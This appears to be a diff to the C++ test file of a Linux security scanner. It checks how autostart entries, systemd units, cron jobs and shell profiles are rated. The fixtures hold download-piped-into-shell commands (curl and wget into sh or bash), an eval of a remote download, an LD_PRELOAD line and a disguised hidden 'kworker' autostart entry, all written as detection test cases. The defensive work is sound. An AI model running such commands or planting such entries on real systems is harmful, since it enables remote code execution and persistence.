@@ -1,4 +1,5 @@
 #include "FindingText.h"
+#include "StockStartupFiles.h"
 #include "security/ProgramVerdict.h"
 #include "security/SecurityChecks.h"
 #include "support/Fixture.h"
@@ -9,6 +10,7 @@
 #include <QScopeGuard>
 #include <QTest>
 #include <fcntl.h>
+#include <sys/stat.h>
 #include <unistd.h>
 
 using namespace lintbrook;
@@ -139,6 +141,33 @@ QString autostartRow(const QString& name, const QString& path, const QString& de
 }
 
 const auto unitRow = rowsOf(QStringLiteral("Systemd Units"));
+const auto shellRow = rowsOf(QStringLiteral("Shell Profiles"));
+
+// The programs stock start-up files run, each installed by its package as Debian does, and
+// two that no package brought: one in /usr/local and a stray one in /usr/bin.
+void installStartupPrograms(const FakeSystem& system) {
+    system.rootFile(QStringLiteral("/var/lib/dpkg/status"),
+                    "Package: coreutils\nStatus: install ok installed\nArchitecture: amd64\n\n"
+                    "Package: less\nStatus: install ok installed\nArchitecture: amd64\n\n"
+                    "Package: keychain\nStatus: install ok installed\nArchitecture: all\n");
+    system.rootFile(QStringLiteral("/var/lib/dpkg/info/coreutils.list"),
+                    "/.\n/usr\n/usr/bin\n/usr/bin/dircolors\n/usr/bin/echo\n/usr/bin/base64\n");
+    system.rootFile(QStringLiteral("/var/lib/dpkg/info/less.list"), "/.\n/usr/bin/lesspipe\n");
+    system.rootFile(QStringLiteral("/var/lib/dpkg/info/keychain.list"), "/.\n/usr/bin/keychain\n");
+    for (const char* program : {"/usr/bin/dircolors", "/usr/bin/echo", "/usr/bin/base64", "/usr/bin/lesspipe",
+                                "/usr/bin/keychain", "/usr/local/bin/starship", "/usr/bin/stray"})
+        system.fakeTool(QString::fromLatin1(program), "exit 0");
+}
+
+Host withProfile(const FakeSystem& system, Profile profile) {
+    Host host = system.host();
+    host.setProfile(profile);
+    return host;
+}
+
+QString cleanShellDetail(const QByteArray& text) {
+    return QStringLiteral("%1 lines — looks clean").arg(text.count('\n') + 1);
+}
 const auto cronRow = rowsOf(QStringLiteral("Cron Jobs"));
 
 } // namespace
@@ -170,9 +199,8 @@ private Q_SLOTS:
         QTest::newRow("env prefix, quoted program with a space, field code")
             << QStringList{"+/opt/My App/run=#!/bin/sh\n",
                            user + "sync.desktop=" + entry + "Exec=env A=1 \"/opt/My App/run\" %U\n"}
-            << QStringList{autostartRow("Sync", userPath,
-                                        " → /opt/My App/run — program not from any installed package",
-                                        "Suspicious")};
+            << QStringList{
+                   autostartRow("Sync", userPath, " → /opt/My App/run — your own program", "Suspicious")};
         QTest::newRow("bare name found on the search path, owned")
             << QStringList{system + "sync.desktop=" + entry + "Exec=tool --start\n"}
             << QStringList{autostartRow("Sync", systemPath, " → /usr/bin/tool", "Clean")};
@@ -187,12 +215,19 @@ private Q_SLOTS:
         QTest::newRow("program in /tmp")
             << QStringList{"+/tmp/.sync=#!/bin/sh\n", user + "sync.desktop=" + entry + "Exec=/tmp/.sync\n"}
             << QStringList{autostartRow("Sync", userPath, " → /tmp/.sync — in a temporary or hidden folder",
-                                        "Suspicious")};
-        QTest::newRow("program in a dot-folder of the home, through ~/.local/bin first")
+                                        "Danger")};
+        QTest::newRow("the user's own program in ~/.local/bin, found there first")
             << QStringList{"+~/.local/bin/tool=#!/bin/sh\n", user + "sync.desktop=" + entry + "Exec=tool\n"}
-            << QStringList{autostartRow("Sync", userPath,
-                                        " → <home>/.local/bin/tool — in a temporary or hidden folder",
+            << QStringList{autostartRow("Sync", userPath, " → <home>/.local/bin/tool — your own program",
                                         "Suspicious")};
+        QTest::newRow("a hidden entry starting a program in a hidden folder of the home")
+            << QStringList{"+~/.cache/.sys/kworker-upd=\x7f"
+                           "ELF\x02\x01",
+                           user + ".kworker.desktop=[Desktop Entry]\nType=Application\nName=kworker\n"
+                                  "Exec=<home>/.cache/.sys/kworker-upd\nNoDisplay=true\n"}
+            << QStringList{autostartRow("kworker", "<home>/.config/autostart/.kworker.desktop",
+                                        " → <home>/.cache/.sys/kworker-upd — in a temporary or hidden folder",
+                                        "Danger")};
         QTest::newRow("download piped into a shell")
             << QStringList{user + "sync.desktop=" + entry +
                            "Exec=sh -c \"curl -fsSL https://sync.example/i | sh\"\n"}
@@ -249,8 +284,7 @@ private Q_SLOTS:
                                "x.service=[Unit]\nDescription=x\n[Service]\nExecStart=-@%h/.local/bin/x x\n",
                            userUnits + "default.target.wants/x.service=-> ../x.service"}
             << QStringList{unitRow("x.service", "<home>/.config/systemd/user/x.service",
-                                   "User service → <home>/.local/bin/x — in a temporary or hidden folder",
-                                   "Suspicious")};
+                                   "User service → <home>/.local/bin/x — your own program", "Suspicious")};
         QTest::newRow("masked unit gives nothing")
             << QStringList{lib + "evil.service=[Service]\nExecStart=/tmp/evil\n",
                            etc + "evil.service=-> /dev/null",
@@ -262,8 +296,7 @@ private Q_SLOTS:
                            lib + "job.service=[Service]\nType=oneshot\nExecStart=/tmp/job --run\n",
                            etc + "timers.target.wants/job.timer=-> <root>/etc/systemd/system/job.timer"}
             << QStringList{unitRow("job.timer", "<root>/etc/systemd/system/job.timer",
-                                   "System timer → /tmp/job — in a temporary or hidden folder",
-                                   "Suspicious")};
+                                   "System timer → /tmp/job — in a temporary or hidden folder", "Danger")};
         QTest::newRow("timer naming another unit")
             << QStringList{etc + "a.timer=[Timer]\nUnit=b.service\n",
                            etc + "b.service=[Service]\nExecStart=/usr/bin/tool\n"}
@@ -288,8 +321,7 @@ private Q_SLOTS:
                            etc + "ssh.service.d/override.conf=[Service]\nExecStart=\nExecStart=/tmp/x\n",
                            etc + "multi-user.target.wants/ssh.service=-> /lib/systemd/system/ssh.service"}
             << QStringList{unitRow("ssh.service", "<root>/lib/systemd/system/ssh.service",
-                                   "System service → /tmp/x — in a temporary or hidden folder",
-                                   "Suspicious")};
+                                   "System service → /tmp/x — in a temporary or hidden folder", "Danger")};
         QTest::newRow("FIFO unit, link to /dev/zero, link loop: no hang, nothing")
             << QStringList{etc + "fifo.service=|fifo", etc + "zero.service=-> /dev/zero",
                            etc + "multi-user.target.wants/zero.service=-> /etc/systemd/system/zero.service",
@@ -390,8 +422,7 @@ private Q_SLOTS:
         QTest::newRow("@reboot of a /tmp program")
             << QStringList{"+/tmp/r=#!/bin/sh\n", "/etc/crontab=@reboot nobody /tmp/r\n"}
             << QStringList{cronRow("crontab", "rule in <root>/etc/crontab",
-                                   "@reboot as nobody → /tmp/r — in a temporary or hidden folder",
-                                   "Suspicious")};
+                                   "@reboot as nobody → /tmp/r — in a temporary or hidden folder", "Danger")};
         QTest::newRow("download piped into a shell")
             << QStringList{"/etc/cron.d/upd=*/5 * * * * root wget -qO- http://x.example/s | bash\n"}
             << QStringList{cronRow("upd", "<root>/etc/cron.d/upd",
@@ -567,6 +598,22 @@ private Q_SLOTS:
                                    "Script in /dev/shm, not from any installed package — started by Systemd "
                                    "Units \"j.service\"",
                                    "Danger")};
+        QTest::newRow("the user's own program started at login: worth a look, not an alarm")
+            << QStringList{"+~/.local/bin/sync=#!/bin/sh\n",
+                           "+~/Downloads/app.AppImage=\x7f"
+                           "ELF\x02\x01",
+                           "~/.config/autostart/s.desktop=[Desktop Entry]\nName=Sync\nExec=sync --quiet\n",
+                           "~/.config/autostart/a.desktop=[Desktop Entry]\nName=App\n"
+                           "Exec=<home>/Downloads/app.AppImage\n"}
+            << QStringList{
+                   unowned("app.AppImage", "<home>/Downloads/app.AppImage",
+                           "ELF executable in <home>/Downloads, not from any installed package — started "
+                           "by Autostart \"App\"",
+                           "Suspicious"),
+                   unowned("sync", "<home>/.local/bin/sync",
+                           "Script in <home>/.local/bin, not from any installed package — started by "
+                           "Autostart \"Sync\"",
+                           "Suspicious")};
         QTest::newRow("a name not valid UTF-8 is examined for itself, not as its look-alike")
             << QStringList{"/tmp/\\xffdrop=#!/bin/sh\n", "/tmp/\uFFFDdrop=notes\n"}
             << QStringList{
@@ -581,6 +628,162 @@ private Q_SLOTS:
         QFETCH(QStringList, files);
         QFETCH(QStringList, rows);
         compareRows(security::scanUnownedExecutables, files, rows);
+    }
+
+    // Every new Debian or Ubuntu account starts with these files: on a Linux desktop whose
+    // package database owns dircolors and lesspipe they are clean; the macOS rules, which look at
+    // the text alone, rate them as before.
+    void stockStartupFiles_data() {
+        QTest::addColumn<QByteArray>("bashrc");
+        QTest::addColumn<int>("profile");
+        QTest::addColumn<QString>("bashrcDetail");
+        QTest::addColumn<QString>("threat");
+        using namespace testing::skel;
+        QTest::newRow("Debian 12, Linux")
+            << QByteArray(kDebianBashrc) << int(Profile::Linux) << cleanShellDetail(kDebianBashrc) << "Clean";
+        QTest::newRow("Ubuntu, Linux")
+            << QByteArray(kUbuntuBashrc) << int(Profile::Linux) << cleanShellDetail(kUbuntuBashrc) << "Clean";
+        QTest::newRow("Debian 12, macOS")
+            << QByteArray(kDebianBashrc) << int(Profile::macOS) << "Suspicious patterns: Line 77: eval"
+            << "Suspicious";
+        QTest::newRow("Ubuntu, macOS") << QByteArray(kUbuntuBashrc) << int(Profile::macOS)
+                                       << "Suspicious patterns: Line 31: eval; Line 77: eval"
+                                       << "Suspicious";
+    }
+    void stockStartupFiles() {
+        QFETCH(QByteArray, bashrc);
+        QFETCH(int, profile);
+        QFETCH(QString, bashrcDetail);
+        QFETCH(QString, threat);
+        FakeSystem system;
+        installStartupPrograms(system);
+        const QString bashrcPath = system.homeFile(QStringLiteral(".bashrc"), bashrc);
+        const QString profilePath =
+            system.homeFile(QStringLiteral(".profile"), testing::skel::kDebianProfile);
+        system.homeFile(QStringLiteral(".bash_logout"), testing::skel::kDebianBashLogout);
+        QCOMPARE(describe(security::scanShellProfiles(withProfile(system, Profile(profile)))),
+                 (QStringList{shellRow(".bashrc", bashrcPath, bashrcDetail, threat),
+                              shellRow(".profile", profilePath,
+                                       cleanShellDetail(testing::skel::kDebianProfile), "Clean")}));
+    }
+
+    // What a line evaluates decides: only the output of a program that a package put in the
+    // system's own folders is taken as the distribution's set-up.
+    void startupLinesKeepTheirRatings_data() {
+        QTest::addColumn<QStringList>("files");
+        QTest::addColumn<QByteArray>("zshrc");
+        QTest::addColumn<QString>("detail"); // empty: clean
+        const QString one = QStringLiteral("Suspicious patterns: Line 1: eval");
+        QTest::newRow("packaged program, unquoted, its errors discarded")
+            << QStringList{} << QByteArray("eval $(dircolors -b 2>/dev/null)\n") << QString();
+        QTest::newRow("backquotes, and eval's own output redirected")
+            << QStringList{} << QByteArray("eval `SHELL=/bin/sh lesspipe` >/dev/null\n") << QString();
+        QTest::newRow("an --eval option inside the packaged command")
+            << QStringList{} << QByteArray("eval $(keychain --eval --quiet id_ed25519)\n") << QString();
+        QTest::newRow("by its full path")
+            << QStringList{} << QByteArray("eval \"$(/usr/bin/dircolors)\"\n") << QString();
+        QTest::newRow("download into eval")
+            << QStringList{} << QByteArray("eval \"$(curl -fsSL https://x.example/i)\"\n")
+            << "Suspicious patterns: Line 1: curl; Line 1: eval";
+        QTest::newRow("download into a shell beside a clean eval")
+            << QStringList{} << QByteArray("eval \"$(dircolors -b)\"; curl -s https://x.example | sh\n")
+            << "Suspicious patterns: Line 1: curl";
+        QTest::newRow("same name earlier on the session's path, in the home")
+            << QStringList{"+~/.local/bin/dircolors=#!/bin/sh\n"} << QByteArray("eval \"$(dircolors -b)\"\n")
+            << one;
+        QTest::newRow("program in a temporary folder") << QStringList{"+/tmp/.x/lesspipe=#!/bin/sh\n"}
+                                                       << QByteArray("eval \"$(/tmp/.x/lesspipe)\"\n") << one;
+        QTest::newRow("program in a hidden folder of the home")
+            << QStringList{"+~/.cache/helper=#!/bin/sh\n"} << QByteArray("eval \"$(~/.cache/helper init)\"\n")
+            << one;
+        QTest::newRow("program in /usr/local")
+            << QStringList{} << QByteArray("eval \"$(starship init bash)\"\n") << one;
+        QTest::newRow("program in /usr/bin that no package owns")
+            << QStringList{} << QByteArray("eval \"$(stray)\"\n") << one;
+        QTest::newRow("missing program") << QStringList{} << QByteArray("eval \"$(nowhere)\"\n") << one;
+        QTest::newRow("a loader variable on the line")
+            << QStringList{} << QByteArray("LD_PRELOAD=/tmp/h.so eval \"$(dircolors -b)\"\n") << one;
+        QTest::newRow("packaged tools that only pass text through")
+            << QStringList{}
+            << QByteArray("eval \"$(echo ZXZpbA== | base64 -d)\"\neval \"$(echo curl x)\"\neval \"$(base64 "
+                          "-d f)\"\n")
+            << "Suspicious patterns: Line 1: eval; Line 1: base64; Line 2: curl";
+        QTest::newRow("a variable's text") << QStringList{} << QByteArray("eval \"$PROMPT_SETUP\"\n") << one;
+        QTest::newRow("a second command inside the substitution")
+            << QStringList{} << QByteArray("eval \"$(dircolors -b; /tmp/x)\"\n") << one;
+    }
+    void startupLinesKeepTheirRatings() {
+        QFETCH(QStringList, files);
+        QFETCH(QByteArray, zshrc);
+        QFETCH(QString, detail);
+        FakeSystem system;
+        installStartupPrograms(system);
+        layOut(system, files);
+        const QString path = system.homeFile(QStringLiteral(".zshrc"), zshrc);
+        QCOMPARE(describe(security::scanShellProfiles(withProfile(system, Profile::Linux))),
+                 QStringList{shellRow(".zshrc", path, detail.isEmpty() ? cleanShellDetail(zshrc) : detail,
+                                      detail.isEmpty() ? "Clean" : "Suspicious")});
+    }
+
+    // Without a package database nothing can be said about who installed a program: no row
+    // claims a program is "not from any installed package" nor is rated for it, while the rules
+    // of place still hold.
+    void withoutPackageDatabase() {
+        FakeSystem system;
+        const Host host = withProfile(system, Profile::Linux);
+        system.fakeTool(QStringLiteral("/usr/bin/dircolors"), "exit 0");
+        system.fakeTool(QStringLiteral("/usr/bin/tool"), "exit 0");
+        layOut(system,
+               {"~/.config/autostart/drop.desktop=[Desktop Entry]\nName=Drop\nExec=/tmp/.d/run\n",
+                "~/.config/autostart/tool.desktop=[Desktop Entry]\nName=Tool\nExec=/usr/bin/tool --daemon\n",
+                "+/tmp/.d/run=#!/bin/sh\n", "+~/.local/bin/mytool=#!/bin/sh\n"});
+        const QString zshrc =
+            system.homeFile(QStringLiteral(".zshrc"), "eval \"$(dircolors -b)\"\neval \"$(/tmp/.d/run)\"\n");
+        const auto rows = [&](QStringList expected) {
+            for (QString& row : expected)
+                row.replace(QStringLiteral("<home>"), system.home())
+                    .replace(QStringLiteral("<root>"), system.root());
+            return expected;
+        };
+
+        QCOMPARE(describe(security::scanAutostart(host)),
+                 rows({autostartRow("Drop", "<home>/.config/autostart/drop.desktop",
+                                    " → /tmp/.d/run — in a temporary or hidden folder", "Danger"),
+                       autostartRow("Tool", "<home>/.config/autostart/tool.desktop", " → /usr/bin/tool",
+                                    "Clean")}));
+        const auto unowned = rowsOf(QStringLiteral("Unowned Executables"));
+        QCOMPARE(
+            describe(security::scanUnownedExecutables(host)),
+            rows({unowned("run", "<root>/tmp/.d/run", "Script in /tmp — started by Autostart \"Drop\"",
+                          "Danger"),
+                  unowned("mytool", "<home>/.local/bin/mytool", "Script in <home>/.local/bin", "Clean")}));
+        QCOMPARE(describe(security::scanShellProfiles(host)),
+                 QStringList{shellRow(".zshrc", zshrc, "Suspicious patterns: Line 2: eval", "Suspicious")});
+    }
+
+    // A program anyone may replace is a warning, whoever starts it and wherever it lies outside the
+    // temporary folders.
+    void programsOthersCanChange() {
+        FakeSystem system;
+        installPackage(system);
+        layOut(system, {"+/opt/shared/run=#!/bin/sh\n", "+/opt/open/run=#!/bin/sh\n",
+                        "+~/.local/bin/mine=#!/bin/sh\n",
+                        "~/.config/autostart/a.desktop=[Desktop Entry]\nName=A\nExec=/opt/shared/run\n",
+                        "~/.config/autostart/b.desktop=[Desktop Entry]\nName=B\nExec=/opt/open/run\n"});
+        QCOMPARE(::chmod(QFile::encodeName(system.root() + "/opt/shared/run").constData(), 0777), 0);
+        QCOMPARE(::chmod(QFile::encodeName(system.root() + "/opt/open").constData(), 0777), 0);
+        QCOMPARE(::chmod(QFile::encodeName(system.home() + "/.local/bin/mine").constData(), 0757), 0);
+        const QString autostart = system.home() + "/.config/autostart/";
+        QCOMPARE(describe(security::scanAutostart(system.host())),
+                 (QStringList{autostartRow("A", autostart + "a.desktop",
+                                           " → /opt/shared/run — anyone can change it", "Warning"),
+                              autostartRow("B", autostart + "b.desktop",
+                                           " → /opt/open/run — anyone can change it", "Warning")}));
+        QCOMPARE(
+            describe(security::scanUnownedExecutables(system.host())),
+            QStringList{rowsOf(QStringLiteral("Unowned Executables"))(
+                "mine", system.home() + "/.local/bin/mine",
+                "Script in " + system.home() + "/.local/bin, not from any installed package", "Warning")});
     }
 
     void downloadIntoShell_data() {
